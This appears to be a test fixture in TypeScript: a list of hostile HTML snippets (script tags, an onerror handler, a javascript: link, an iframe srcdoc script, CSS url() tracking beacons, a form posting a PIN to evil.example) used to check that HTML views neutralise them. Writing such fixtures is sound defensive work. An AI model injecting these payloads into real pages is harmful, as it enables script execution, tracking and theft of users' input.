// A back-end HTML text that tries every way out of its box; tests show it in the HTML views.
export const HOSTILE_HTML = [
  '<p>ข้อกำหนด <b>สำคัญ</b></p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="https://img.example/x.png" onerror="window.__hostile = \'onerror\'">',
  '<a href="javascript:window.__hostile=\'link\'">script link</a>',
  '<a href="https://news.example/story?id=1&amp;x=2" target="_top">story</a>',
  '<iframe src="http://video.example/embed/1"></iframe>',
  '<iframe src="https://video.example/embed/2" sandbox="allow-top-navigation allow-popups allow-same-origin" srcdoc="<script>top.location=1</script>"></iframe>',
  '<div style="color: red; background-image: url(https://track.example/p.gif); border: 1px solid; background: URL( \'http://t.example\' )">x</div>',
  '<p style="background:\\75rl(https://track.example/q.gif); font-size: 12px">y</p>',
  '<style>@import url(https://track.example/s.css);</style>',
  '<form action="https://evil.example/"><input name="pin"></form>',
].join('\n');
